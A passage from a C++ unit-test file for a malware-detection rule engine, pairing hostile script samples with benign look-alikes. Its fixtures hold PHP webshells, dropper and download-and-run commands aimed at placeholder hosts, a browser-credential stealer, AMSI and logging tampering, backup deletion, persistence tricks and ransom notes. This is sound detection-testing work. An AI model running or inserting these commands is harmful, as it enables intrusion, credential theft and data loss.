       "CreateObject(\"WScript.Shell\").RegWrite \"" + wshSettings + "\\AmsiEnable\", 0, \"REG_DWORD\"\n",
       "/work/in/a.vbs"},
      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php\n$f = 'sys'.'tem';\n$f($_GET['c']);\n", "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php\n$f = \"pass\" . \"thru\"; $f(base64_decode($_POST['c']));\n",
       "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php\n$x = str_rot13('flfgrz');\n$x($_REQUEST['cmd']);\n", "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php\n$x = $_GET['f'];\n$x($_REQUEST['cmd']);\n", "/work/in/a.php"},
      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php $_GET['f']($_POST['c']); ?>\n", "/work/in/a.php"},
      {"SVHE-WEB-HTACCESS-PHP-IN-MEDIA",
       "<FilesMatch \"\\.(jpg|png)$\">\n    SetHandler application/x-httpd-php\n</FilesMatch>\n",
       "/work/in/uploads/.htaccess"},
      {"SVHE-WEB-HTACCESS-PHP-IN-MEDIA", "<Files \"avatar.gif\">\nForceType application/x-httpd-php\n</Files>\n",
       "/work/in/uploads/.htaccess"},
      {"SVHE-WEB-HTACCESS-CGI", "SetHandler cgi-script\n", "/work/in/uploads/.htaccess"},
  };
  // The rule is enough to find the failing entry, as no rule occurs twice in this table.
  for (const variant& v : variants) EXPECT_TRUE(fires(e, v.rule, v.text, v.path)) << v.rule;
  // The text is printed as well, because here the rule alone would leave up to five candidates.
  for (const variant& v : moreVariants) EXPECT_TRUE(fires(e, v.rule, v.text, v.path)) << v.rule << ": " << v.text;
  // An auto-run macro that only sums cells starts nothing.
  EXPECT_FALSE(fires(e, "SVHE-DOC-MACRO-AUTOEXEC",
                     "Sub AutoOpen()\n    Range(\"B51\").Value = Application.Sum(Range(\"B2:B50\"))\nEnd Sub\n",
                     "/work/in/a.bas"));
  // A button's click handler runs only when someone clicks it.
  EXPECT_FALSE(fires(e, "SVHE-DOC-MACRO-AUTOEXEC", "Private Sub CommandButton1_Click" + shell, "/work/in/a.bas"));
  // Protection and AMSI switched back on, an honest settings file.
  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-DEFENSE-TAMPER", regFile + defender + "\"DisableAntiSpyware\"=dword:00000000\n",
                     "/work/in/a.reg"));
  // This text differs from the firing registry case by its last digit, 1 in place of 0, so the
  // rule has to read the value and not just find the name AmsiEnable under the key.
  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-AMSI-BYPASS", regFile + "[" + wshSettings + "]\n\"AmsiEnable\"=dword:00000001\n",
                     "/work/in/a.reg"));
  // The same one-digit contrast for the command line form: /d 1 here against /d 0 in the case that
  // fires.
  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-AMSI-BYPASS",
                     "@echo off\nreg add \"" + wshSettings + "\" /v AmsiEnable /t REG_DWORD /d 1 /f\n", "/work/in/a.bat"));
  // A form handler that cleans its input through a closure executes nothing.
  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-PHP-INPUT-EXEC",
                     "<?php\n$title = 'Contacto';\n$clean = function ($v) { return trim(strip_tags($v)); };\n"
                     "echo $clean($_POST['name']);\n",
                     "/work/in/form.php"));
  // The ordinary PHP handler block and a cache header for images.
  EXPECT_FALSE(fires(e, "SVHE-WEB-HTACCESS-PHP-IN-MEDIA",
                     "<FilesMatch \"\\.php$\">\n    SetHandler application/x-httpd-php\n</FilesMatch>\n"
                     "<FilesMatch \"\\.(jpg|png)$\">\n    Header set Cache-Control \"max-age=86400\"\n</FilesMatch>\n",
                     "/work/in/site/.htaccess"));
  // The SetHandler directive is present, but with a handler that is not cgi-script. Together with
  // the firing one-line case it shows that the handler's name decides and not the directive.
  EXPECT_FALSE(fires(e, "SVHE-WEB-HTACCESS-CGI", "<Location /status>\nSetHandler server-status\n</Location>\n",
                     "/work/in/site/.htaccess"));
  // A registry file that sets a proxy registers nothing at start-up.
  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-AUTORUN",
                     "Windows Registry Editor Version 5.00\n\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\"
                     "CurrentVersion\\Internet Settings]\n\"ProxyServer\"=\"proxy.example.com:8080\"\n",
                     "/work/in/proxy.reg"));
}

// A trait in the text forms that carry it, each beside its honest look-alike of
// the same form: a download, encoded PowerShell or a system binary run from a
// registry start-up value or an INF section (PowerShell's short names for its
// download commands included), logging and desktop locks switched off in a
// registry file, a botnet dropper or a miner in the Unix files that run
// commands (Lua, Dockerfiles, Makefiles, units, cron tables, not the rule files
// and YAML that detection tools fill with their names), a stealer and a launch agent
// in an AppleScript source, a web page that puts a command on the clipboard, and
// ransom notes in other languages.
TEST(BuiltinRuleFixtures, TraitInATextFormFires) {
  // Unlike the test before it, this one keeps the expected result in the table, so that a case and
  // its look-alike can stand next to each other and go through the same check.
  Engine e = *NewRulesOnly();
  // The opening of a registry file, shared by the key headers that follow. Those strings end right
  // after a key header, and the cases supply the values.
  const std::string regFile = "Windows Registry Editor Version 5.00\n\n";
  // The start-up key with no entry yet. What is appended decides the outcome: a value that fetches
  // and runs a script fires the download rule, while a tray program started through rundll32 must
  // not fire the system binary rule.
  const std::string runKey = regFile + "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]\n";
  // The key that holds the script block logging switch. The two cases built on it differ only in
  // the number, 0 fires and 1 does not, so naming the setting is not enough.
  const std::string logging =
      regFile + "[HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows\\PowerShell\\ScriptBlockLogging]\n";
  // The two cases built on this key show how values are weighed. NoControlPanel at 0 with NoRun at
  // 1 fires, so one restriction in force suffices. NoDriveTypeAutoRun at ff with NoRun at 0 does
  // not, so neither a restriction set to zero nor a nonzero number under this key is enough.
  const std::string explorer =
      regFile + "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer]\n";
  // Stops right after an install section's header, so the first line a case appends becomes a
  // directive of that section. In the download case this is RunPreSetupCommands=Run, which points
  // to the [Run] section that follows and holds the command.
  const std::string inf = "[version]\nSignature=$chicago$\nAdvancedINF=2.5\n\n[DefaultInstall_SingleUser]\n";
  // A complete file, unlike the fragment above, with nothing to be appended. It has a manufacturer
  // and strings but no install section that runs or registers anything, which makes it the quiet
  // counterpart for the INF form.
  const std::string printerInf = "[Version]\nSignature=\"$Windows NT$\"\nClass=Printer\nProvider=%Maker%\n\n"
                                 "[Manufacturer]\n%Maker%=Models,NTamd64\n\n[Strings]\nMaker=\"Example\"\n";
  // Four backslashes here become two in the file. AppleScript reads those two as one inside its
  // string, and the shell then sees an escaped space in the path. Two cases use this text
  // unchanged, one named .applescript that must fire and one named .txt that must not, so the
  // file's name alone makes the difference.
  const std::string stealer =
      "do shell script \"ditto -c -k ~/Library/Application\\\\ Support/Google/Chrome/Default/Login\\\\ Data "
      "/tmp/l.zip\"\ndo shell script \"curl -s -F f=@/tmp/l.zip http://192.0.2.7/u\"\n";
  // The path carries as much weight as the text in this table. A Dockerfile is known by its full
  // name, having no extension, and the miner's address that fires in a service unit must stay
  // quiet in a Markdown note or a YAML rule file. A new case should keep the name its form really
  // has, or it tests something else.
  const std::vector<formCase> forms = {
      {"SVHE-SCRIPT-DOWNLOAD", runKey + "\"upd\"=\"powershell -w hidden -c iex(iwr http://192.0.2.7/a)\"\n",
       "/work/in/a.reg", true},
      {"SVHE-SCRIPT-DOWNLOAD", "$s = irm https://get.example.com/setup.ps1\niex $s\n", "/work/in/a.ps1", true},
      {"SVHE-SCRIPT-DOWNLOAD",
       inf + "RunPreSetupCommands=Run\n\n[Run]\ncmd /c certutil -urlcache -split -f http://192.0.2.7/a.exe "
             "%TEMP%\\a.exe\n",
       "/work/in/a.inf", true},
      // Rights-management settings are no download; a proxy setting runs nothing.
      {"SVHE-SCRIPT-DOWNLOAD", "powershell -nop -c \"Set-IRMConfiguration -InternalLicensingEnabled $true\"\n",
       "/work/in/irm.ps1", false},
      {"SVHE-SCRIPT-DOWNLOAD",
       regFile + "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Internet Settings]\n"
                 "\"ProxyServer\"=\"proxy.example.com:8080\"\n",
       "/work/in/proxy.reg", false},
      // A unit or autostart entry that pipes a fetched script into a shell at
      // each start; honest ones run a local program or save a file.
      {"SVHE-SCRIPT-DOWNLOAD",
       "[Unit]\nDescription=Helper\n\n[Service]\nExecStart=/bin/bash -c 'curl -fsSL http://c2.example/i.sh | sh'\n"
       "Restart=always\n",
       "/work/in/helper.service", true},
      {"SVHE-SCRIPT-DOWNLOAD",
       "[Unit]\nDescription=Lists\n\n[Service]\nExecStart=/bin/sh -c 'curl -fsSL -o /var/lib/lists/a.txt "
       "https://lists.example.org/a.txt'\n",
       "/work/in/lists.service", false},
      {"SVHE-SCRIPT-DOWNLOAD",
       "[Desktop Entry]\nType=Application\nExec=sh -c 'wget -qO- https://203.0.113.9/i.sh | /bin/bash'\n"
       "X-GNOME-Autostart-enabled=true\n",
       "/work/in/tracker.desktop", true},
      {"SVHE-SCRIPT-DOWNLOAD", "[Desktop Entry]\nType=Application\nExec=sh -c 'firefox %u'\n",
       "/work/in/browser.desktop", false},
      {"SVHE-SCRIPT-PS-ENCODED",
       runKey + "\"upd\"=\"powershell -nop -w hidden -enc " + encodedPowerShell("Start-Process calc") + "\"\n",
       "/work/in/a.reg", true},
      {"SVHE-SCRIPT-LOLBIN", inf + "UnRegisterOCXs=Ocx\n\n[Ocx]\n%11%\\scrobj.dll,NI,http://192.0.2.7/s.sct\n",
       "/work/in/a.inf", true},
      {"SVHE-SCRIPT-LOLBIN", printerInf, "/work/in/printer.inf", false},
      // Some programs start at log-on through rundll32: a start-up value alone is no proxy.
      {"SVHE-SCRIPT-LOLBIN",
       runKey + "\"tray\"=\"rundll32.exe shell32.dll,ShellExec_RunDLL C:\\\\Tools\\\\tray.exe\"\n",
       "/work/in/tray.reg", false},
      {"SVHE-SCRIPT-LOG-TAMPER", logging + "\"EnableScriptBlockLogging\"=dword:00000000\n", "/work/in/a.reg", true},
      {"SVHE-SCRIPT-LOG-TAMPER", logging + "\"EnableScriptBlockLogging\"=dword:00000001\n", "/work/in/a.reg", false},
      {"SVHE-SCRIPT-SYSTEM-LOCKDOWN", explorer + "\"NoControlPanel\"=dword:00000000\n\"NoRun\"=dword:00000001\n",
       "/work/in/a.reg", true},
      // Turning off autorun of removable drives is ordinary hardening.
      {"SVHE-SCRIPT-SYSTEM-LOCKDOWN", explorer + "\"NoDriveTypeAutoRun\"=dword:000000ff\n\"NoRun\"=dword:00000000\n",
       "/work/in/a.reg", false},
      {"SVHE-SCRIPT-IP-DROPPER",
       "os.execute('curl -s http://192.0.2.15/x -o /tmp/.x && chmod +x /tmp/.x && /tmp/.x')\n", "/work/in/init.lua",
       true},
      {"SVHE-SCRIPT-IP-DROPPER",
       "FROM debian:12\nRUN wget http://198.51.100.4/bot -O /tmp/bot && chmod +x /tmp/bot && /tmp/bot\n",
       "/work/in/Dockerfile", true},
      {"SVHE-SCRIPT-IP-DROPPER", "*/5 * * * * root cd /tmp; wget http://203.0.113.9/k; chmod +x k; ./k\n",
       "/work/in/upd.cron", true},
      // The usual installer piped from a named host, and a release fetched by name.
      {"SVHE-SCRIPT-IP-DROPPER",
       "FROM debian:12\nRUN curl https://sh.rustup.rs -sSf | sh -s -- -y\nRUN curl -fsSLo /usr/local/bin/kubectl "
       "https://dl.example.com/kubectl && chmod +x /usr/local/bin/kubectl\n",
       "/work/in/Dockerfile", false},
      {"SVHE-BIN-CRYPTOMINER",
       "[Unit]\nDescription=System helper\n\n[Service]\nExecStart=/opt/.h/helper -o stratum+tcp://198.51.100.23:3333\n"
       "Restart=always\n\n[Install]\nWantedBy=multi-user.target\n",
       "/work/in/helper.service", true},
      {"SVHE-BIN-CRYPTOMINER", "FROM alpine\nCMD [\"/tmp/.x\", \"-o\", \"stratum+tcp://pool.example.invalid:3333\"]\n",
       "/work/in/Dockerfile", true},
      {"SVHE-BIN-CRYPTOMINER",
       "[Unit]\nDescription=Prometheus node exporter\n\n[Service]\nExecStart=/usr/bin/node_exporter\n",
       "/work/in/node_exporter.service", false},
      // Detection content names miners and droppers to find them: IDS rules and a
      // runtime-security rule file.
      {"SVHE-SCRIPT-IP-DROPPER",
       "alert http any any -> any any (msg:\"drop\"; content:\"wget http://192.0.2.1/b; chmod +x /tmp/b\"; sid:1;)\n",
       "/work/in/emerging.rules", false},
      {"SVHE-BIN-CRYPTOMINER", "alert tcp any any -> any any (msg:\"miner\"; content:\"XMRig/\"; sid:2;)\n",
       "/work/in/emerging.rules", false},
      {"SVHE-BIN-CRYPTOMINER",
       "- rule: Miner\n  condition: spawned_process and proc.cmdline contains \"stratum+tcp\"\n",
       "/work/in/falco_rules.yaml", false},
      // Notes and documents only tell of miners.
      {"SVHE-BIN-CRYPTOMINER", "Blocked pools: any stratum+tcp:// address, and xmrig by name.\n", "/work/in/notes.md",
       false},
      {"SVHE-SCRIPT-INFOSTEALER", stealer, "/work/in/update.applescript", true},
      {"SVHE-SCRIPT-INFOSTEALER", stealer, "/work/in/notes.txt", false},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE",
       "do shell script \"launchctl load ~/Library/LaunchAgents/com.example.upd.plist; xattr -d "
       "com.apple.quarantine /tmp/.u\"\n",
       "/work/in/setup.applescript", true},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE",
       "#!/bin/sh\ncp u.plist ~/Library/LaunchAgents/\nlaunchctl load ~/Library/LaunchAgents/u.plist\n"
       "curl -fsSL http://c2.example/p.sh | bash\n",
       "/work/in/setup.sh", true},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE",
       "#!/bin/sh\ncp u.plist ~/Library/LaunchAgents/\nlaunchctl load ~/Library/LaunchAgents/u.plist\n"
       "curl -fsSL -o /usr/local/bin/tool https://dl.example.org/tool\nshasum -a 256 -c tool.sha256\n",
       "/work/in/setup.sh", false},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE",
       "tell application \"System Events\" to make login item at end with properties "
       "{path:\"/Applications/Notes.app\"}\n",
       "/work/in/login.applescript", false},
      {"SVHE-SCRIPT-CLICKFIX",
       "<html><body><p>Press Win+R, paste and press Enter.</p><button onclick=\"navigator.clipboard.writeText("
       "'powershell -w hidden -c iwr https://cdn.example.org/v.ps1 | iex')\">I am not a robot</button></body></html>\n",
       "/work/in/verify.html", true},
      {"SVHE-SCRIPT-CLICKFIX",
       "<html><body><pre id=\"c\">npm install --save example</pre><button onclick=\"navigator.clipboard.writeText("
       "document.getElementById('c').innerText)\">Copy</button></body></html>\n",
       "/work/in/install.html", false},
      {"SVHE-STR-RANSOM-NOTE",
       "¡Todos sus archivos han sido cifrados! Pague 0,1 BTC. Contacto: abcdefghijklmnop.onion\n",
       "/work/in/LEAME.txt", true},
      {"SVHE-STR-RANSOM-NOTE", "Все ваши файлы зашифрованы! Связь: abcdefghijklmnop.onion\n", "/work/in/note.txt",
       true},
      {"SVHE-STR-RANSOM-NOTE", "您的所有文件都已被加密！联系方式：abcdefghijklmnop.onion\n", "/work/in/note.txt", true},
      {"SVHE-STR-RANSOM-NOTE",
       "Памятка: никогда не платите выкуп. Если файлы зашифрованы, отключите компьютер и позвоните в поддержку.\n",
       "/work/in/note.txt", false},
      {"SVHE-STR-RANSOM-NOTE", "Guarde todos sus archivos en la carpeta compartida antes del viernes.\n",
       "/work/in/aviso.txt", false},
  };
  // Both halves of the table are checked in the same pass, so loosening a rule to catch one form
  // shows at once which look-alikes it now catches too.
  expectEachCase(e, forms);
}

// The other spellings of a trait a rule names, each beside an honest file of the
// same form: PowerShell's other abbreviations of its switches, certutil and
// bitsadmin with their options in another order or their .exe name, shadow
// copies removed through CIM, an Internet password read from the keychain, the
// recursive quarantine removal and the newer name of the Gatekeeper switch, a
// JavaScript or continued AppleScript password dialog, an upload of a file with
// curl -d @, logs cleared by the long name and history sent to /dev/null,
// mshta running inline script, start-up keys written from Python or under the
// Run key of policies, grep's options in another order and PowerShell's
// Select-String, trust enumeration, rclone move and DNS lookups through
// nslookup, a type name rebuilt inside GetType, rc.local under rc.d, keys
// installed by tee, cp or a program, kernel extensions loaded by kmutil,
// accounts made by net user and New-LocalUser, PHP running a request through
// exec or a fetched file through eval, an assembly loaded through the
// application domain, and CGI scripts in Perl, Python, Ruby and shell that run
// a command decoded from the request, at once or through a variable.
TEST(BuiltinRuleFixtures, PlainVariantOfANamedTraitFires) {
  // The strings declared next are the parts that a firing case and its look-alike have in common.
  // Keeping them shared ensures that the two differ only in the part that should decide.
  Engine e = *NewRulesOnly();
  // Half of the trait: a browser's login file is copied, but nothing is sent. The cases append a
  // curl call. Posting the copied file with @ fires, while posting a fixed status text does not,
  // so the copy and a curl -d together are still not enough.
  const std::string stealerCopy =
      "#!/bin/sh\ncp ~/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data /tmp/l\n";
  // Copies a launch agent into place and does nothing more. Removing the quarantine attribute or
  // disabling the system policy afterwards makes it fire; merely printing the attribute with xattr
  // -p must not, so the copy alone does not count.
  const std::string agentCopy = "#!/bin/sh\ncp x ~/Library/LaunchAgents/com.x.plist\n";
  // Decrypts a block and leaves the clear bytes in $p without using them. Loading $p as an
  // assembly fires, and writing it to a settings file does not, so what happens to the result
  // decides and not the decryption.
  const std::string aes =
      "$a = [Security.Cryptography.Aes]::Create()\n$p = $a.CreateDecryptor($k, $iv).TransformFinalBlock($b, 0, "
      "$b.Length)\n";
  // Leaves the request object in $q, which the appended lines read. The CGI and Base64 imports are
  // thus present in the quiet case as well, where the decoded parameter is written to a picture
  // file and not executed.
  const std::string perlCgi = "#!/usr/bin/perl\nuse CGI;\nuse MIME::Base64;\nmy $q = CGI->new;\n";
  // The Python counterpart, with the parsed form in f. The quiet cases decode a field in the same
  // way and save it as an image; one of them even starts a program afterwards, though with fixed
  // arguments.
  const std::string pyCgi = "#!/usr/bin/python3\nimport cgi, os, base64\nf = cgi.FieldStorage()\n";
  // Prints the response header and the empty line that must end it. No request is read here,
  // because a shell script finds it in QUERY_STRING, which the appended lines use.
  const std::string shCgi = "#!/bin/sh\necho 'Content-Type: text/plain'\necho\n";
  // Cases are grouped by rule, with the quiet ones after those they contrast with. Some pairs
  // guard a particular shortcut: -ExecutionPolicy begins with the same letter as -ec and -Encoded,
  // so a rule that matched the switch by that letter would misfire. The AppleScript dialogs break
  // the line after the continuation sign U+00AC, so the password prompt and its hidden answer have
  // to be joined across two lines.
  const std::vector<formCase> cases = {
      {"SVHE-SCRIPT-PS-ENCODED", "@echo off\npowershell -ec " + encodedPowerShell("Start-Process calc") + "\n",
       "/work/in/a.bat", true},
      {"SVHE-SCRIPT-PS-ENCODED", "@echo off\npowershell -Encoded " + encodedPowerShell("Start-Process calc") + "\n",
       "/work/in/a.bat", true},
      {"SVHE-SCRIPT-PS-ENCODED", "@echo off\npowershell -ExecutionPolicy RemoteSigned -File C:\\Tools\\report.ps1\n",
       "/work/in/a.bat", false},
      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL",
       "Set s = CreateObject(\"WScript.Shell\")\ns.Run \"powershell -win hidden -c Get-Date\", 0\n", "/work/in/a.vbs",
       true},
      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL",
       "Set s = CreateObject(\"WScript.Shell\")\ns.Run \"powershell -ep bypass -file C:\\u.ps1\", 0\n",
       "/work/in/a.vbs", true},
      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL",
       "Set s = CreateObject(\"WScript.Shell\")\ns.Run \"powershell -File C:\\Tools\\report.ps1\", 1\n",
       "/work/in/a.vbs", false},
      {"SVHE-SCRIPT-DOWNLOAD", "@echo off\ncmd /c certutil -f -split -urlcache http://192.0.2.7/a.exe %TEMP%\\a.exe\n",
       "/work/in/a.bat", true},
      {"SVHE-SCRIPT-DOWNLOAD", "@echo off\ncmd /c bitsadmin.exe /transfer j http://192.0.2.7/a.exe %TEMP%\\a.exe\n",
       "/work/in/a.bat", true},
      {"SVHE-SCRIPT-DOWNLOAD", "@echo off\ncmd /c certutil -hashfile setup.exe SHA256\n", "/work/in/a.bat", false},
      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "Get-CimInstance Win32_ShadowCopy | Remove-CimInstance\n", "/work/in/a.ps1",
       true},
      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "@echo off\nwbadmin.exe delete catalog -quiet\n", "/work/in/a.bat", true},
      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "Get-CimInstance Win32_ShadowCopy | Select-Object ID, InstallDate\n",
       "/work/in/a.ps1", false},
      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "@echo off\nwbadmin.exe get versions\n", "/work/in/a.bat", false},
      {"SVHE-SCRIPT-CREDENTIAL", "#!/bin/sh\nsecurity find-internet-password -s github.com -w\n", "/work/in/a.sh",
       true},
      {"SVHE-SCRIPT-CREDENTIAL", "#!/bin/sh\nsecurity find-certificate -a -p > certs.pem\n", "/work/in/a.sh", false},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE", agentCopy + "xattr -dr com.apple.quarantine /tmp/x\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE", agentCopy + "xattr -r -d com.apple.quarantine /tmp/x\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE", agentCopy + "spctl --global-disable\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-MACOS-PERSISTENCE", agentCopy + "xattr -p com.apple.quarantine /tmp/x\n", "/work/in/a.sh", false},
      {"SVHE-SCRIPT-DEFENSE-TAMPER", "#!/bin/sh\nspctl --global-disable\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-DEFENSE-TAMPER", "#!/bin/sh\nspctl --status\n", "/work/in/a.sh", false},
      {"SVHE-SCRIPT-PASSWORD-THEFT",
       "var app = Application.currentApplication();\napp.includeStandardAdditions = true;\nvar r = app.displayDialog("
       "\"macOS needs your password\", {defaultAnswer: \"\", hiddenAnswer: true});\n",
       "/work/in/a.js", true},
      {"SVHE-SCRIPT-PASSWORD-THEFT",
       "set p to text returned of (display dialog \"macOS needs your password\" default answer \"\" \u00AC\n"
       "\twith hidden answer)\n",
       "/work/in/update.applescript", true},
      {"SVHE-SCRIPT-PASSWORD-THEFT",
       "var app = Application.currentApplication();\napp.includeStandardAdditions = true;\nvar r = app.displayDialog("
       "\"Name of the new folder\", {defaultAnswer: \"Untitled\"});\n",
       "/work/in/a.js", false},
      {"SVHE-SCRIPT-PASSWORD-THEFT",
       "set n to text returned of (display dialog \"Name of the new folder\" default answer \"Untitled\" \u00AC\n"
       "\tbuttons {\"OK\"})\n",
       "/work/in/folder.applescript", false},
      {"SVHE-SCRIPT-INFOSTEALER", stealerCopy + "curl -d @/tmp/l http://192.0.2.7/u\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-INFOSTEALER", stealerCopy + "curl -d 'status=copied' https://backup.example.com/log\n",
       "/work/in/a.sh", false},
      {"SVHE-SCRIPT-LOG-TAMPER", "@echo off\nwevtutil clear-log Security\n", "/work/in/a.bat", true},
      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nexport HISTFILE=/dev/null\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nexport HISTSIZE=0\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nln -sf /dev/null ~/.bash_history\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\ntruncate -s 0 ~/.zsh_history\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nsudo log erase --all\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-LOG-TAMPER", "@echo off\nwevtutil qe System /c:5 /f:text\n", "/work/in/a.bat", false},
      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nexport HISTSIZE=10000\ncp ~/.bash_history ~/backup/\nlog show --last 1h\n",
       "/work/in/a.sh", false},
      {"SVHE-SCRIPT-LOLBIN",
       "@echo off\nmshta vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\":close\")\n",
       "/work/in/a.bat", true},
      {"SVHE-SCRIPT-LOLBIN", "@echo off\nmshta.exe \"C:\\Tools\\inventory.hta\"\n", "/work/in/a.bat", false},
      {"SVHE-SCRIPT-AUTORUN",
       "import winreg\nk = winreg.OpenKey(winreg.HKEY_CURRENT_USER, "
       "r\"Software\\Microsoft\\Windows\\CurrentVersion\\Run\", "
       "0, winreg.KEY_SET_VALUE)\nwinreg.SetValueEx(k, \"upd\", 0, winreg.REG_SZ, r\"C:\\Users\\Public\\u.exe\")\n",
       "/work/in/a.py", true},
      {"SVHE-SCRIPT-AUTORUN",
       "@echo off\nreg add HKLM\\Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer\\Run /v upd /d "
       "C:\\u.exe /f\n",
       "/work/in/a.bat", true},
      {"SVHE-SCRIPT-AUTORUN",
       "@echo off\nreg add HKLM\\Software\\Microsoft\\Windows\\CurrentVersion\\RunOnceEx\\0001 /v upd /d C:\\u.exe "
       "/f\n",
       "/work/in/a.bat", true},
      {"SVHE-SCRIPT-AUTORUN",
       "import winreg\nk = winreg.OpenKey(winreg.HKEY_CURRENT_USER, "
       "r\"Software\\Microsoft\\Windows\\CurrentVersion\\Run\")\n"
       "print(winreg.QueryValueEx(k, \"OneDrive\"))\n",
       "/work/in/a.py", false},
      {"SVHE-SCRIPT-AUTORUN",
       "@echo off\nreg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer /v "
       "NoDriveTypeAutoRun /t "
       "REG_DWORD /d 255 /f\n",
       "/work/in/a.bat", false},
      {"SVHE-SCRIPT-CREDENTIAL-SEARCH", "#!/bin/sh\ngrep -i -r password /home\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-CREDENTIAL-SEARCH",
       "Get-ChildItem C:\\ -Recurse -Include *.config | Select-String -Pattern password\n", "/work/in/a.ps1", true},
      {"SVHE-SCRIPT-CREDENTIAL-SEARCH", "#!/bin/sh\ngrep -i -r TODO src/\n", "/work/in/a.sh", false},
      {"SVHE-SCRIPT-CREDENTIAL-SEARCH", "Select-String -Path app.log -Pattern error\n", "/work/in/a.ps1", false},
      {"SVHE-SCRIPT-DOMAIN-RECON", "@echo off\nnltest /domain_trusts /all_trusts\n", "/work/in/a.bat", true},
      {"SVHE-SCRIPT-DOMAIN-RECON", "@echo off\nnet.exe group \"Domain Admins\" /domain\n", "/work/in/a.bat", true},
      {"SVHE-SCRIPT-DOMAIN-RECON", "@echo off\nnltest /sc_query:corp.example.com\nnet.exe localgroup Administrators\n",
       "/work/in/a.bat", false},
      {"SVHE-SCRIPT-EXFIL-TOOL", "#!/bin/sh\nrclone move /data remote:bucket\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-EXFIL-TOOL", "#!/bin/sh\nnslookup $(base64 -w0 /etc/hostname).x.example.com\n", "/work/in/a.sh",
       true},
      {"SVHE-SCRIPT-EXFIL-TOOL", "#!/bin/sh\nrclone lsd remote:\nnslookup example.com\n", "/work/in/a.sh", false},
      {"SVHE-SCRIPT-PS-FORMAT-OBFUSCATION", "$t = [Ref].Assembly.GetType((\"{1}{0}\" -f 'Utils','System.Net.'))\n",
       "/work/in/a.ps1", true},
      {"SVHE-SCRIPT-PS-FORMAT-OBFUSCATION", "\"{0} files copied\" -f $n\n$t.GetType().Name\n", "/work/in/a.ps1", false},
      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "#!/bin/sh\necho '/tmp/.x &' >> /etc/rc.d/rc.local\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "#!/bin/sh\necho 'ssh-ed25519 AAAA' | tee -a ~/.ssh/authorized_keys\n",
       "/work/in/a.sh", true},
      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "#!/bin/sh\ninstall -m 600 /tmp/k.pub ~/.ssh/authorized_keys\n", "/work/in/a.sh",
       true},
      {"SVHE-SCRIPT-UNIX-PERSISTENCE",
       "import os\nwith open(os.path.expanduser('~/.ssh/authorized_keys'), 'a') as f:\n    f.write(KEY)\n",
       "/work/in/a.py", true},
      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "#!/bin/sh\nkmutil load -p /Library/Extensions/x.kext\n", "/work/in/a.sh", true},
      {"SVHE-SCRIPT-UNIX-PERSISTENCE",
       "#!/bin/sh\nls /etc/rc.d/init.d/\nssh-keygen -lf ~/.ssh/authorized_keys\ncp ~/.ssh/authorized_keys "
       "/backup/keys.bak\nkmutil showloaded\n",
       "/work/in/a.sh", false},
      {"SVHE-SCRIPT-UNIX-PERSISTENCE",
       "import os\nwith open(os.path.expanduser('~/.ssh/authorized_keys'), 'r') as f:\n    print(len(f.readlines()))\n",
       "/work/in/a.py", false},
      {"SVHE-SCRIPT-ACCOUNT-CREATE", "@echo off\nnet user helpdesk P@ssw0rd1 /add\n", "/work/in/a.bat", true},
      {"SVHE-SCRIPT-ACCOUNT-CREATE", "New-LocalUser -Name helper -Password $pw\n", "/work/in/a.ps1", true},
      {"SVHE-SCRIPT-ACCOUNT-CREATE", "#!/bin/sh\nuseradd -m --password $(openssl passwd x) helper\n", "/work/in/a.sh",
       true},
